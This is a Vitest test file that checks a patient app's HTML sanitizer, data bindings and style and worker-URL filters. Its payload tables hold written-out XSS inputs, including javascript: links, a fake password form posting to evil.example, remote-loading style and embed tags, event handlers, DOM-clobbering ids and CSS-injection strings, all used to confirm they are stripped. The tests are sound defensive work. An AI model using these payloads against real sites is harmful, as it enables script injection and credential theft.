// @vitest-environment jsdom
// DOMPurify does not support happy-dom, so service markup is checked against jsdom (see content.test.ts).
import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, test, vi } from 'vitest';
import { setPlatform } from '../platform';
import { createFakePlatform, type FakePlatform, settle } from '../platform/testing/fakePlatform';
import { trustedScriptUrl } from '../platform/trustedTypes';
import { exibirDadosPaciente } from '../screens/records/perfil/perfil';
import { DbDefault } from '../storage/database';
import { iniciaModulo } from '../ui/navegacao';
import { ListDataBinding, objectDataBinding, simpleBind } from './binding';
import { installExternalLinks } from './externalLinks';
import { sanitizedFragment } from './markupPolicy';

const partial = (path: string) => readFileSync(join(process.cwd(), path), 'utf8');

/**
 * A separate copy of the policy's tag list: a tag newly allowed in markupPolicy.ts fails here
 * until it is added to this set as well.
 */
const formatting = new Set(['a', 'b', 'br', 'div', 'em', 'i', 'li', 'ol', 'p', 'small', 'span']);
for (const tag of ['strong', 'sub', 'sup', 'u', 'ul']) formatting.add(tag);
const linkAttributes = ['data-external-link', 'href', 'rel', 'target'];

/** What survives of service markup: formatting elements, and attributes only on links. */
function expectHarmless(container: Element): void {
  // Looks at descendants only. The container belongs to the app and may keep its own class and
  // data-column-bind.
  for (const element of container.querySelectorAll('*')) {
    expect(formatting.has(element.localName), `<${element.localName}> survived`).toBe(true);
    // An anchor that lost its href must be bare: the policy sets the mark, target and rel only on
    // anchors that still have an address, so any attribute left on the others is a leak.
    const allowed = element.localName === 'a' && element.hasAttribute('href') ? linkAttributes : [];
    expect(element.getAttributeNames().filter((name) => !allowed.includes(name))).toEqual([]);
  }
  // Several payloads put "PWN" where the content has to go together with its element, such as
  // inside a style element or an svg text. Finding it means that the tag was dropped but its
  // content was kept.
  expect(container.textContent).not.toContain('PWN');
}

// Each payload mixes an attack with formatting a patient needs, which must stay.
const hostile = [
  {
    attack: 'a menu entry with a script address',
    markup:
      '<b>Ana</b> <button class="menu-entrada" data-url="javascript:window.PWN=1//.html" data-logoff="true">Souza</button>',
    kept: 'b',
    text: 'Ana Souza',
  },
  {
    attack: 'a form with a second password field',
    markup:
      '<form action="https://evil.example/"><input name="txtSenha" id="txtSenha" type="password"><button>OK</button></form><i>Souza</i>',
    kept: 'i',
    text: 'OKSouza',
  },
  {
    attack: 'a style element',
    markup: '<style>body{display:none}/*PWN*/</style><u>Ana</u>',
    kept: 'u',
    text: 'Ana',
  },
  {
    attack: 'style attributes that restyle the page or load',
    markup:
      '<span style="position:fixed;inset:0;background:url(https://evil.example/PWN)">Ana</span> <strong style="color:red">Souza</strong>',
    kept: 'strong',
    text: 'Ana Souza',
  },
  {
    attack: 'elements that load from a foreign host',
    markup:
      '<img src="https://evil.example/a.png"><iframe src="https://evil.example/"></iframe><video src="https://evil.example/v"></video><object data="https://evil.example/o"></object><embed src="https://evil.example/e"><link rel="stylesheet" href="https://evil.example/s.css"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><p>Ana</p>',
    kept: 'p',
    text: 'Ana',
  },
  {
    attack: 'svg and math',
    markup:
      '<svg><image href="https://evil.example/i.png"/><a href="javascript:PWN"><text>PWN</text></a></svg><math><mi xlink:href="https://evil.example/">PWN</mi></math><em>Ana</em>',
    kept: 'em',
    text: 'Ana',
  },
  {
    attack: 'ids and names that clobber the document',
    markup:
      '<img name="getElementById"><form id="mainMenu"></form><span id="nomePacienteMenu" name="cookie">Ana</span><ul><li id="txtSenha">um</li></ul>',
    kept: 'ul > li',
    text: 'Anaum',
  },
  {
    attack: 'script and data addresses in links, and addresses inside the app',
    markup:
      '<a href="javascript:window.PWN=1">a</a><a href=" JaVaScRiPt:window.PWN=1">b</a><a href="data:text/html,&lt;script&gt;window.PWN=1&lt;/script&gt;">c</a><a href="#indexPage">d</a><a href="/api/x">e</a><a href="http://evil.example/">f</a><br>',
    kept: 'br',
    text: 'abcdef',
  },
  {
    attack: 'data attributes the app reads, on elements that stay',
    markup:
      '<span data-url="indexPage" data-logoff="true">Ana</span> <b data-column-bind="NOME" data-pk="1">Souza</b>',
    kept: 'b',
    text: 'Ana Souza',
  },
  {
    attack: 'classes the app wires',
    markup: '<b class="btn-menu icone-chat">Ana</b> <span class="bind menu-app">Souza</span>',
    kept: 'b',
    text: 'Ana Souza',
  },
  {
    attack: 'handlers, roles and accessible names',
    markup:
      '<p role="button" tabindex="0" aria-label="Entrar" onclick="window.PWN=1" title="x">Ana</p><small onmouseover="window.PWN=1">Souza</small>',
    kept: 'small',
    text: 'AnaSouza',
  },
];

let fake: FakePlatform;

// A new fake for each test, so the list of opened addresses starts empty. The click listener asks
// for platform() at the moment of a click, so it meets the current fake even if an earlier test
// installed it.
beforeEach(() => {
  fake = createFakePlatform();
  setPlatform(fake);
});

afterEach(() => {
  vi.unstubAllGlobals();
  // Runs after every test, so a payload that managed to execute fails the very test that bound it,
  // even where that test looks only at the markup.
  expect((window as { PWN?: unknown }).PWN).toBeUndefined();
});

describe('service markup through the binding', () => {
  test.each(hostile)('a list row: $attack', ({ markup, kept, text }) => {
    document.body.innerHTML =
      '<ul id="avisos" data-role="listview"><li><p data-column-bind="M">-</p></li></ul>';
    // The plain second row shows that the payload stayed within its own row.
    ListDataBinding('#avisos', [{ M: markup }, { M: 'depois' }]);
    // Child combinators, because a payload may bring its own li or p; a plain descendant search
    // would count those as rows.
    const [row, next] = Array.from(document.querySelectorAll('#avisos > li > p'));
    expectHarmless(row as Element);
    expect(row?.querySelector(kept)).not.toBeNull();
    // Text of refused controls stays although the element goes: the button around "Souza"
    // disappears and "Ana Souza" is still readable. The exact comparison catches lost words as
    // well as leaked ones.
    expect(row?.textContent).toBe(text);
    expect(next?.textContent).toBe('depois');
  });

  // The same payloads through the single-record binding, so that both ways into the page are held
  // to one policy.
  test.each(hostile)('a record binding: $attack', ({ markup, kept, text }) => {
    document.body.innerHTML = '<section id="dados"><h2 class="bind" data-column-bind="NOME">-</h2></section>';
    objectDataBinding(document.querySelector('#dados') as Element, { NOME: markup });
    const title = document.querySelector('#dados h2') as Element;
    expectHarmless(title);
    expect(title.querySelector(kept)).not.toBeNull();
    expect(title.textContent).toBe(text);
  });

  test('links that survive are https, mailto and tel, marked to open outside the app', () => {
    const fragment = sanitizedFragment(
      '<a href="https://sorrivia.example/">site</a> <a href="mailto:sac@sorrivia.example">mail</a> <a href="tel:+558130000000">tel</a> <a href="http://sorrivia.example/">http</a>',
    );
    const links = Array.from(fragment.querySelectorAll('a'), (link) => [
      link.getAttribute('href'),
      link.hasAttribute('data-external-link'),
      link.getAttribute('rel'),
    ]);
    // The http anchor stays as plain text in the row, but its address fails linkAddress and is
    // removed before the marking hook runs. The hook skips anchors without href, hence no mark and
    // no rel.
    expect(links).toEqual([
      ['https://sorrivia.example/', true, 'noopener noreferrer'],
      ['mailto:sac@sorrivia.example', true, 'noopener noreferrer'],
      ['tel:+558130000000', true, 'noopener noreferrer'],
      [null, false, null],
    ]);
  });

  test('a press on a service link opens it in the system browser, never in the app', () => {
    installExternalLinks(document);
    // The second call must do nothing, since the document is already registered. With two
    // listeners the address would be opened twice and the list below would hold two entries.
    installExternalLinks(document);
    document.body.replaceChildren(
      sanitizedFragment('Veja <a href="https://sorrivia.example/n"><b>aqui</b></a>'),
    );
    // Both flags matter: the listener sits on the document, so the event has to bubble, and
    // defaultPrevented stays false on an event that cannot be cancelled.
    const press = new MouseEvent('click', { bubbles: true, cancelable: true });
    // Pressed on the b inside the link, not on the link itself, so the listener has to climb with
    // closest() to find the marked anchor.
    document.querySelector('a b')?.dispatchEvent(press);
    expect([press.defaultPrevented, fake.opened]).toEqual([true, ['https://sorrivia.example/n']]);
  });
});

describe('the menu header filled from the profile reply', () => {
  test('a hostile name becomes no menu entry, and formatting stays', async () => {
    document.body.innerHTML =
      partial('pages/partials/menu.html') + partial('src/screens/records/perfil/indexPage.html');
    const entries = () => Array.from(document.querySelectorAll('#mainMenu [data-url]'));
    const before = entries();
    const reply = {
      IDPACIENTE: 7,
      NOME: `<b>Ana</b> ${hostile.map((payload) => payload.markup).join('')}`,
      EMAIL: '',
      TelefoneUnidadeFormatado: '',
      StatusQuestionario: 0,
    };
    vi.stubGlobal('fetch', async () => new Response(JSON.stringify(reply)));
    DbDefault.init();
    DbDefault.registrarSessao({ IdPaciente: 7, Paciente: 7, Nome: 'Ana', Senha: '123456' });
    exibirDadosPaciente();
    await vi.waitFor(() => expect(document.querySelector('#nomePacienteMenu b')).not.toBeNull());
    await settle();
    iniciaModulo();
    for (const filled of document.querySelectorAll(
      '#nomePacienteMenu, #dados-paciente [data-column-bind="NOME"]',
    )) {
      expectHarmless(filled);
      expect(filled.querySelector('b')?.textContent).toBe('Ana');
    }
    expect(entries()).toEqual(before);
    expect(document.querySelectorAll('#txtSenha, form, [data-logoff]')).toHaveLength(1);
    expect(document.getElementById('mainMenu')?.localName).toBe('nav');
  });
});

describe('classes and style properties chosen by the service', () => {
  // The attributes name record fields: data-custom-classe="C" takes the class value from field C.
  // The element's own class "card" shows that the binding adds to the existing classes.
  const element = (attributes: string) => {
    document.body.innerHTML = `<div class="card" ${attributes}>-</div>`;
    return document.body.firstElementChild as HTMLElement;
  };

  // Words are judged one at a time, so "btn-menu icone-chat pago" loses two to the prefixes "btn"
  // and "icone-" and keeps "pago". "bind", "page" and "excluir-menu" are refused as whole names;
  // "a.b", "1abc" and "x:y" fail the class shape, which does allow a leading "_" or "-".
  test.each([
    { value: 'pago destaque', classes: 'card pago destaque' },
    { value: 'btn-menu icone-chat pago', classes: 'card pago' },
    { value: 'menu-entrada menu-app excluir-menu bind page ui-header icon-button', classes: 'card' },
    { value: 'button-primary panel-open transition-flip app-dialog', classes: 'card' },
    { value: '"><img src=x> a.b 1abc x:y', classes: 'card' },
    { value: '_ok -ok codigo-utilizado', classes: 'card _ok -ok codigo-utilizado' },
  ])('class value "$value"', ({ value, classes }) => {
    const target = element('data-custom-classe="C"');
    simpleBind(target, { C: value });
    expect(target.className).toBe(classes);
  });

  // A ")" normally refuses a value, which stops calc() even for the allowed width. A complete
  // rgb() is exempt, but with url(...) after it the pattern no longer matches and the ")" counts
  // again. The names position, background and --x are not on the list, whatever their value.
  test.each([
    { property: 'color', value: '#c62828', written: ['color', 'rgb(198, 40, 40)'] },
    { property: 'color', value: 'rgb(1, 2, 3)', written: ['color', 'rgb(1, 2, 3)'] },
    { property: 'borderLeftColor', value: 'green', written: ['border-left-color', 'green'] },
    { property: 'background-color', value: 'red', written: ['background-color', 'red'] },
    { property: 'width', value: '40%', written: ['width', '40%'] },
    { property: 'color', value: 'red;position:fixed', written: null },
    { property: 'color', value: 'rgb(1, 2, 3) url(https://evil.example/)', written: null },
    { property: 'width', value: 'calc(100% - 1px)', written: null },
    { property: 'position', value: 'fixed', written: null },
    { property: 'background', value: 'url(https://evil.example/t.gif)', written: null },
    { property: '--x', value: 'red', written: null },
  ])('$property: $value', ({ property, value, written }) => {
    const target = element('data-custom-cssattribute="P" data-custom-cssattribute-value="V"');
    simpleBind(target, { P: property, V: value });
    // Iterating a style gives the name of each declared property, so a second declaration smuggled
    // in through a value would appear here too. Colours are read back as the DOM writes them:
    // #c62828 gives rgb(198, 40, 40).
    const declarations = Array.from(target.style, (name) => [name, target.style.getPropertyValue(name)]);
    expect(declarations).toEqual(written ? [written] : []);
  });

  // Has to match bindingSchema.defaultBackgroundImage, in the quoted form that serviceStyle
  // writes.
  const defaultPicture = 'url("content/image/noticia.jpg")';
  // A relative address may hold a space because it is written inside quotes. For data:image/ the
  // header is cut off before the character check, since its ";" would otherwise refuse it.
  // "//tracker.example" has no scheme but still names a foreign host, and the http address is not
  // of the page's own origin, so both fall back.
  test.each([
    { address: 'https://cdn.sorrivia.example/n/1.jpg', image: 'url("https://cdn.sorrivia.example/n/1.jpg")' },
    { address: 'img/banner 1.jpg', image: 'url("img/banner 1.jpg")' },
    { address: 'data:image/png;base64,iVBORw0KGgo=', image: 'url("data:image/png;base64,iVBORw0KGgo=")' },
    { address: '', image: defaultPicture },
    { address: null, image: defaultPicture },
    { address: 'http://tracker.example/t.gif', image: defaultPicture },
    { address: '//tracker.example/t.gif', image: defaultPicture },
    { address: 'javascript:window.PWN=1', image: defaultPicture },
    { address: 'data:text/html,PWN', image: defaultPicture },
    { address: 'x.jpg"); color: red; x: url("y', image: defaultPicture },
    { address: 'https://cdn.example/a.jpg)', image: defaultPicture },
    { address: 'a\\"b.jpg', image: defaultPicture },
    { address: 'a.jpg\nb', image: defaultPicture },
  ])('background-image $address', ({ address, image }) => {
    const target = element('data-custom-cssattribute="P" data-custom-cssattribute-value="V"');
    simpleBind(target, { P: 'background-image', V: address });
    // Unlike a refused colour, a refused picture still writes a declaration, the default one.
    // Exactly one property also proves that "color: red" in the quote-breaking address did not
    // become a declaration of its own.
    expect(Array.from(target.style)).toEqual(['background-image']);
    expect(target.style.getPropertyValue('background-image')).toBe(image);
  });
});

test.each([
  { url: '/assets/sqlite.worker.js', accepted: true },
  { url: 'https://evil.example/w.js', accepted: false },
  { url: 'blob:http://localhost:3000/0b1d', accepted: false },
  { url: 'data:text/javascript,PWN', accepted: false },
])('a worker script at $url: accepted $accepted', ({ url, accepted }) => {
  // Kept as a function because toThrow has to make the call itself to catch the error.
  const made = () => trustedScriptUrl(url);
  // An accepted path comes back absolute, resolved against the page's address; refused ones throw
  // a TypeError instead of returning an empty value.
  if (accepted) expect(made()).toBe(new URL(url, location.href).href);
  else expect(made).toThrow(TypeError);
});
